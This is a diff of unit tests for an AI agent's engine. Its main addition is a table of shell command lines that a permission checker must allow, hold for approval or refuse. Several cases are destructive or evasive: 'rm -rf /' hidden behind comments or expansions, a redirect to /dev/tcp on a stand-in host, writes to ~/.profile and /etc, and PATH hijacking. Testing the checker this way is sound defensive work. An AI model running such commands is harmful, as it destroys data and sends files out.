@@ -1,4 +1,4 @@
-// The engine's parts that decide by themselves, each on a table of cases.
+// Unit tests of the engine's standalone parts.
 import {
   appendFileSync,
   mkdtempSync,
@@ -59,7 +59,7 @@ test('a model is called at its base address and endpoint path, none of it twice'
   }
 });
 
-test('a new route takes nothing of the old one with it, least of all the key', () => {
+test('a new route inherits neither the key nor the endpoint path of the old one', () => {
   const old = firstConfig({
     provider: 'custom',
     model: 'a',
@@ -85,12 +85,41 @@ test('a new route takes nothing of the old one with it, least of all the key', (
   );
 });
 
-test('command lines run, wait for a yes or are refused by what their programs do', () => {
+test('command lines are allowed, need approval or are refused, depending on the scope', () => {
   const cases: [string, 'allow' | 'ask' | 'refuse', chat: 'allow' | 'ask' | 'refuse'][] = [
     ['npm test && ls -la | grep "rm -rf /"', 'allow', 'allow'],
     ['curl https://a.test', 'ask', 'allow'],
+    [
+      "git commit -m '修复: a; b' && cat a.txt | sort -rn | uniq -c; git diff a..b",
+      'allow',
+      'allow',
+    ],
+    ["ls # it's\ncurl a.test", 'ask', 'allow'],
+    ['>./ls curl a.test', 'ask', 'allow'],
+    ['env -u ls curl a.test', 'ask', 'allow'],
+    ['bash x.sh -c ls', 'ask', 'allow'],
+    ["echo $'\\''; curl a.test", 'ask', 'allow'],
+    ['find . -exec ls {} + -exec curl a.test {} +', 'ask', 'allow'],
+    ["find . '-exec' ls ';'", 'ask', 'allow'],
+    ['sort -o app.js a.txt', 'ask', 'allow'],
+    ['sort --out=app.js a.txt', 'ask', 'allow'],
+    ['uniq a.txt app.js', 'ask', 'allow'],
+    ['cat a > /dev/tcp/a.test/80', 'ask', 'allow'],
+    ['echo x >> ~/.profile', 'ask', 'allow'],
+    ['echo x > ../main/app.js', 'ask', 'allow'],
+    ['cp app.js ../main/', 'ask', 'allow'],
+    ['cp -t/etc a', 'ask', 'allow'],
+    ['cd; touch a', 'ask', 'allow'],
+    ['./Git.exe status', 'ask', 'allow'],
+    ['./ls', 'ask', 'allow'],
+    ['PATH=. ls', 'ask', 'allow'],
+    ['echo "$(ls)"', 'ask', 'allow'],
+    ['ls & ls', 'ask', 'allow'],
+    ["ls # it's\nrm -rf /", 'refuse', 'refuse'],
+    ["find . -exec ls ';' -exec rm -r build ';'", 'ask', 'ask'],
     ['cd build; rm -r ./dist', 'ask', 'ask'],
     ['rm -rf /', 'refuse', 'refuse'],
+    [`echo \${#x}; rm -rf /`, 'refuse', 'refuse'],
     ['echo ok && sudo rm -r --force "$HOME"', 'refuse', 'refuse'],
     ['bash -c "rm -fr ~/"', 'refuse', 'refuse'],
     ['echo $(rm -Rf /*)', 'refuse', 'refuse'],
@@ -117,7 +146,7 @@ test('the schemas of the tools hold no references, which some providers refuse',
   expect(JSON.stringify(createDefaultTools())).not.toContain('$ref');
 });
 
-test('a damaged talk is set aside, and what can be read of it goes on', async () => {
+test('a damaged conversation is backed up, and its readable messages are kept', async () => {
   const store = new SessionStore(join(dir, 'sessions'));
   const id = store.create('app/1');
   const say = (text: string) =>
@@ -170,7 +199,7 @@ test('memories are found by their words, in Chinese too, and only by their owner
   memory.close();
 });
 
-test('a memory that cannot be read, or only in part, is kept beside a new one', () => {
+test('a corrupt memory database is backed up and replaced', () => {
   const path = join(dir, 'damaged.db');
   writeFileSync(path, 'no database at all, but longer than its header would be');
   new MemoryStore(path).close();
